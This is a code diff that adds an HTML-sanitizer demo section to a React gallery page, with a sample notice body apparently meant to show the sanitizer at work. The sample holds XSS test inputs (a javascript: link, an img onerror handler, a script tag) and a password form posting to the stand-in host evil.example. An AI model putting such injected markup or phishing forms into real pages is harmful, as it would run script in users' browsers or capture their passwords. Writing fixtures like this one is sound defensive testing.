@@ -48,6 +48,7 @@ import { PhoneNumberTextField } from '../../component/form/phone-number-text-fie
 import { OccupationTextField } from '../../component/form/select-text-fields.tsx';
 import { CompanyNameTextField, EmailTextField, PasswordTextField } from '../../component/form/text-fields.tsx';
 import { ZipCodeInputListTile } from '../../component/form/zip-code-input-list-tile.tsx';
+import { SanitizedHtml } from '../../component/html/sanitized-html.tsx';
 import { BranchImage, EmptyFamilyListImagePart, StaffImage } from '../../component/image/images.tsx';
 import { ImportantTag, PlanStatusLabelColorType, PlanStatusTag } from '../../component/label/labels.tsx';
 import { QelListTile } from '../../component/list/list-tile.tsx';
@@ -155,6 +156,22 @@ export function InProgressDemoPage() {
         bottom={<SectionButton label="閉じる" onPressed={() => navigator.pop()} />}
       />
     </QelScrollView>
+  );
+}
+
+// A notice body as a careless or hostile backend might send it.
+const sampleHtmlBody =
+  '<p>いつもご利用ありがとうございます。<br><strong>重要</strong>なお知らせです。</p>' +
+  '<ul><li>お手続きの期限</li><li>ご提出書類</li></ul>' +
+  '<p><a href="https://www.example.jp/notice">詳しくはこちら</a> ／ <a href="javascript:window.__htmlPwned=1">危険なリンク</a></p>' +
+  '<img src="x" onerror="window.__htmlPwned=2"><script>window.__htmlPwned=3</script>' +
+  '<form action="https://evil.example/"><input name="pw"><button>送信</button></form>';
+
+function HtmlSection() {
+  return (
+    <Section id="html" title="お知らせ本文（HTML）">
+      <SanitizedHtml html={sampleHtmlBody} />
+    </Section>
   );
 }
 
@@ -516,6 +533,7 @@ export function GalleryPage() {
       <CardsSection />
       <ContactPagesSection />
       <PickerSection />
+      <HtmlSection />
       <QelSliverBottomButton label="いちばん下のボタン" onPressed={noop} />
     </QelScrollView>
   );
